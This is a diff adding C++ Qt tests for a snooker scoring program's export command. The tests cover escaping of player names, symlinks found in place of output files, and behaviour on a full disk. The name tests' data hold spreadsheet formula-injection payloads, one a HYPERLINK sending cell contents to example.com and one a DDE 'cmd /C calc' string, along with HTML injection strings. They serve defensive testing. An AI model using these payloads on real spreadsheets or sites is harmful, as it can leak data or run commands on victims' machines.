@@ -6,7 +6,10 @@
 // the referee's rules shows who broke off, misses, Play Again and frames won
 // otherwise than on the scores in the PDF and the CSV. Nothing but the files
 // named is written, and bad options or a failed export end the program with
-// their exit codes.
+// their exit codes. Names that look like markup or like a spreadsheet's
+// formula come out as typed, a formula's behind an apostrophe in the CSV. A
+// full disk leaves every file as it was, and a link in a file's place is
+// replaced, never written through.
 
 #include <QCryptographicHash>
 #include <QDateTime>
@@ -21,6 +24,12 @@
 #include <QTemporaryDir>
 #include <QtTest>
 
+#include <cerrno>
+
+#include <fcntl.h>
+#include <unistd.h>
+
+#include "CsvRecord.h"
 #include "JsonRecord.h"
 #include "RandomPlay.h"
 #include "SeededSteps.h"
@@ -129,6 +138,49 @@ bool putOnRecord(const QString &folder, const std::vector<std::vector<Event>> &g
     return true;
 }
 
+// A small disk of its own, mounted for a test and gone after it: the test
+// runs as root, as in CI, or is skipped.
+class SmallDisk {
+public:
+    explicit SmallDisk(const QString &size)
+    {
+        QProcess mount;
+        mount.start(QStringLiteral("mount"), {"-t", "tmpfs", "-o", "size=" + size, "tmpfs", m_place.path()});
+        m_mounted = mount.waitForFinished(10'000) && mount.exitStatus() == QProcess::NormalExit
+                 && mount.exitCode() == 0;
+    }
+    ~SmallDisk()
+    {
+        if (m_mounted)
+            QProcess::execute(QStringLiteral("umount"), {"-l", m_place.path()});
+    }
+    SmallDisk(const SmallDisk &) = delete;
+    SmallDisk &operator=(const SmallDisk &) = delete;
+
+    bool mounted() const { return m_mounted; }
+    QString filePath(const QString &name) const { return m_place.filePath(name); }
+
+    // Fills the disk, then leaves that many bytes of it free again (to the
+    // disk's blocks).
+    bool fillLeaving(qint64 room) const
+    {
+        const QByteArray filler = QFile::encodeName(m_place.filePath(QStringLiteral("filler")));
+        const int file = ::open(filler.constData(), O_WRONLY | O_CREAT | O_TRUNC, 0600);
+        const QByteArray block(4096, 'x');
+        qint64 size = 0;
+        for (ssize_t wrote = 1; file >= 0 && wrote > 0; size += std::max<ssize_t>(wrote, 0))
+            wrote = ::write(file, block.constData(), std::size_t(block.size()));
+        const bool left = file >= 0 && errno == ENOSPC && ::ftruncate(file, std::max<qint64>(size - room, 0)) == 0;
+        if (file >= 0)
+            ::close(file);
+        return left;
+    }
+
+private:
+    QTemporaryDir m_place;
+    bool m_mounted = false;
+};
+
 QString utc(std::int64_t time)
 {
     return QDateTime::fromMSecsSinceEpoch(time, Qt::UTC).toString(Qt::ISODate);
@@ -178,6 +230,12 @@ private slots:
     void refusedOptions();
     void failedExports_data();
     void failedExports();
+    void namesComeOutAsTyped_data();
+    void namesComeOutAsTyped();
+    void aLinkInAFilesPlaceIsReplaced_data();
+    void aLinkInAFilesPlaceIsReplaced();
+    void aFullDiskLeavesTheFilesAsTheyWere_data();
+    void aFullDiskLeavesTheFilesAsTheyWere();
 
 private:
     QString out(const QString &name) const { return m_root.filePath(QStringLiteral("out/") + name); }
@@ -486,6 +544,14 @@ void TestExportCommand::failedExports_data()
     QTest::newRow("a CSV folder named too long, in a new folder")
         << QStringList{"--export", "1", "--csv", "OUT/new/" + tooLong}
         << "the folder OUT/new/" + tooLong + " cannot be made: File name too long";
+    // The reason stays on one line.
+    QTest::newRow("a path with a line break, in a folder under a file")
+        << QStringList{"--export", "1", "--json", "GAMES/games.db/a\nb/c.json"}
+        << "\"GAMES/games.db/a\\nb/c.json\" cannot be written: the folder \"GAMES/games.db/a\\nb\" cannot be "
+           "made: Not a directory";
+    QTest::newRow("a data folder with a tab, and no games")
+        << QStringList{"--data-dir", "OUT/no\tgames", "--export", "1", "--json", "OUT/a.json"}
+        << "cuetally: game 1 is not on record: there are no games in \"OUT/no\\tgames\"";
 }
 
 void TestExportCommand::failedExports()
@@ -508,6 +574,152 @@ void TestExportCommand::failedExports()
     QCOMPARE(said.count(u'\n'), 1);
     QCOMPARE(QDir(folder.path()).entryList(QDir::NoDotAndDotDot | QDir::AllEntries), QStringList());
     QCOMPARE(filesUnder(m_games), m_gamesBefore);
+}
+
+void TestExportCommand::namesComeOutAsTyped_data()
+{
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<QString>("cell"); // in the CSV
+    QTest::newRow("an image of /dev/zero") << R"(<img src="/dev/zero">)" << R"(<img src="/dev/zero">)";
+    QTest::newRow("a red heading") << "<font color=red size=7>FAKE RESULT</font><!--"
+                                   << "<font color=red size=7>FAKE RESULT</font><!--";
+    QTest::newRow("an entity") << "&amp;" << "&amp;";
+    QTest::newRow("a formula") << R"(=HYPERLINK("http://example.com/?"&A1,"Ann"))"
+                               << R"('=HYPERLINK("http://example.com/?"&A1,"Ann"))";
+    QTest::newRow("a sum") << "+1+1" << "'+1+1";
+    QTest::newRow("a dash") << "-Ann-" << "'-Ann-";
+    QTest::newRow("a command") << "@SUM(1+1)*cmd|' /C calc'!A0" << "'@SUM(1+1)*cmd|' /C calc'!A0";
+    QTest::newRow("a formula after a blank") << " =1+1" << " =1+1";
+}
+
+void TestExportCommand::namesComeOutAsTyped()
+{
+    QFETCH(QString, name);
+    QFETCH(QString, cell);
+    // Player 1 starts 12 behind and makes 8, ending the frame 4 behind.
+    scoring::GameSetup setup = seeded::setup("", "Bea Lindqvist", 1);
+    setup.player1name = name.toStdString();
+    setup.p1score = -12;
+    seeded::Steps steps(setup, QDateTime(QDate(2026, 12, 5), QTime(19, 0)));
+    steps.then(1, {seeded::red, seeded::black, seeded::miss, seeded::endFrame, seeded::closeFrame});
+    QTemporaryDir folder;
+    const QString games = folder.filePath(QStringLiteral("games"));
+    QVERIFY(putOnRecord(games, {steps.events()}));
+
+    const Run listed = run(m_program, {"--data-dir", games, "--list-games"});
+    QCOMPARE(QString::fromUtf8(listed.out).split(u'\t').value(2), name);
+    const Run exported = run(m_program, {"--data-dir", games, "--export", "1", "--pdf", folder.filePath("game.pdf"),
+                                         "--csv", folder.filePath("csv"), "--json", folder.filePath("game.json")});
+    QCOMPARE(exported.exitCode, 0);
+
+    QVERIFY(pdfText(folder.filePath("game.pdf")).contains(name.trimmed() + QStringLiteral(" v Bea Lindqvist")));
+    const std::vector<QStringList> frames = csvRows(folder.filePath("csv"), "frames");
+    QCOMPARE(frames.at(1).mid(4, 4), (QStringList{cell, "-4", "Bea Lindqvist", "0"}));
+    QCOMPARE(frames.at(1).at(9), QStringLiteral("Bea Lindqvist"));
+    const std::vector<QStringList> breaks = csvRows(folder.filePath("csv"), "breaks");
+    QCOMPARE(breaks.at(1).mid(1, 3), (QStringList{"1", cell, "8"}));
+    QFile json(folder.filePath("game.json"));
+    QVERIFY(json.open(QIODevice::ReadOnly));
+    QCOMPARE(QJsonDocument::fromJson(json.readAll())["setup"]["players"][0].toString(), name);
+}
+
+void TestExportCommand::aLinkInAFilesPlaceIsReplaced_data()
+{
+    QTest::addColumn<QStringList>("arguments");
+    QTest::addColumn<QStringList>("links"); // the files written, each first a link
+    QTest::newRow("--json") << QStringList{"--json", "game.json"} << QStringList{"game.json"};
+    QTest::newRow("--pdf") << QStringList{"--pdf", "game.pdf"} << QStringList{"game.pdf"};
+    QTest::newRow("--csv") << QStringList{"--csv", "csv"} << QStringList{"csv/frames.csv", "csv/breaks.csv"};
+}
+
+void TestExportCommand::aLinkInAFilesPlaceIsReplaced()
+{
+    QFETCH(QStringList, arguments);
+    QFETCH(QStringList, links);
+    QTemporaryDir folder;
+    const QDir in(folder.path());
+    QVERIFY(in.mkpath(QStringLiteral("csv")));
+    const QString target = in.filePath(QStringLiteral("someone else's file"));
+    QFile kept(target);
+    QVERIFY(kept.open(QIODevice::WriteOnly) && kept.write("kept") == 4);
+    kept.close();
+    for (const QString &link : links)
+        QVERIFY(QFile::link(target, in.filePath(link)));
+    arguments.last() = in.filePath(arguments.last());
+
+    const Run exported = run(m_program, withData(QStringList{"--export", "1"} + arguments));
+    QCOMPARE(exported.exitCode, 0);
+    for (const QString &link : links) {
+        const QFileInfo written(in.filePath(link));
+        QVERIFY2(!written.isSymLink() && written.isFile() && written.size() > 4, qPrintable(link));
+    }
+    QVERIFY(kept.open(QIODevice::ReadOnly));
+    QCOMPARE(kept.readAll(), QByteArray("kept"));
+}
+
+void TestExportCommand::aFullDiskLeavesTheFilesAsTheyWere_data()
+{
+    QTest::addColumn<QStringList>("arguments");
+    QTest::addColumn<QStringList>("files"); // each there before, holding "before"
+    QTest::addColumn<int>("blocksShort");   // the room on the disk: the blocks the files take, but these
+    const QStringList json{"--json", "game.json"};
+    const QStringList pdf{"--pdf", "game.pdf"};
+    const QStringList csv{"--csv", "csv"};
+    const QStringList bothCsv{"csv/breaks.csv", "csv/frames.csv"};
+    QTest::newRow("--json, no room") << json << QStringList{"game.json"} << -1;
+    QTest::newRow("--json, two blocks short") << json << QStringList{"game.json"} << 2;
+    QTest::newRow("--pdf, no room") << pdf << QStringList{"game.pdf"} << -1;
+    QTest::newRow("--pdf, two blocks short") << pdf << QStringList{"game.pdf"} << 2;
+    QTest::newRow("--csv, no room") << csv << bothCsv << -1;
+    QTest::newRow("--csv, two blocks short") << csv << bothCsv << 2;
+    QTest::newRow("--json, no room, none before") << json << QStringList{} << -1;
+    QTest::newRow("--csv, two blocks short, none before") << csv << QStringList{} << 2;
+}
+
+void TestExportCommand::aFullDiskLeavesTheFilesAsTheyWere()
+{
+    QFETCH(QStringList, arguments);
+    QFETCH(QStringList, files);
+    QFETCH(int, blocksShort);
+    const SmallDisk disk(QStringLiteral("1m"));
+    if (!disk.mounted())
+        QSKIP("a disk of its own cannot be mounted here (it takes root)");
+
+    // A game of 40 frames, each a red and the black, whose files take many
+    // blocks of the disk; written once elsewhere, to know how many.
+    seeded::Steps steps(seeded::setup("Ann Carter", "Bea Lindqvist", 40), QDateTime(QDate(2026, 12, 5), QTime(10, 0)));
+    for (int frame = 0; frame < 40; ++frame)
+        steps.then(1, {seeded::red, seeded::black, seeded::endFrame, seeded::closeFrame});
+    QTemporaryDir elsewhere;
+    const QString games = elsewhere.filePath(QStringLiteral("games"));
+    QVERIFY(putOnRecord(games, {steps.events()}));
+    const QString written = arguments.last();
+    arguments.last() = elsewhere.filePath(written);
+    QCOMPARE(run(m_program, QStringList{"--data-dir", games, "--export", "1"} + arguments).exitCode, 0);
+    constexpr qint64 block = 4096;
+    qint64 blocks = 0;
+    for (const QFileInfo &file : QFileInfo(arguments.last()).isDir() ? QDir(arguments.last()).entryInfoList(QDir::Files)
+                                                                      : QFileInfoList{QFileInfo(arguments.last())})
+        blocks += (file.size() + block - 1) / block;
+    QVERIFY2(blocks > 2, qPrintable(QString::number(blocks)));
+
+    QVERIFY(QDir(disk.filePath(QString())).mkpath(QStringLiteral("csv")));
+    for (const QString &name : files) {
+        QFile before(disk.filePath(name));
+        QVERIFY(before.open(QIODevice::WriteOnly) && before.write("before") == 6);
+    }
+    QVERIFY(disk.fillLeaving(blocksShort < 0 ? 0 : (blocks - blocksShort) * block));
+    const QMap<QString, QByteArray> before = filesUnder(disk.filePath(QString()));
+    arguments.last() = disk.filePath(written);
+    const Run failed = run(m_program, QStringList{"--data-dir", games, "--export", "1"} + arguments);
+    QCOMPARE(failed.exitCode, 1);
+    const QString said = QString::fromUtf8(failed.err);
+    QVERIFY2(said.endsWith(QStringLiteral("cannot be written: No space left on device\n")), qPrintable(said));
+    QCOMPARE(said.count(u'\n'), 1);
+    // Nothing new, nothing changed, no part of a file left behind.
+    QCOMPARE(filesUnder(disk.filePath(QString())), before);
+    QCOMPARE(QDir(disk.filePath(QString())).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
+             (QStringList{"csv", "filler"} + files.filter(QRegularExpression(QStringLiteral("^[^/]*$")))));
 }
 
 QTEST_GUILESS_MAIN(TestExportCommand)
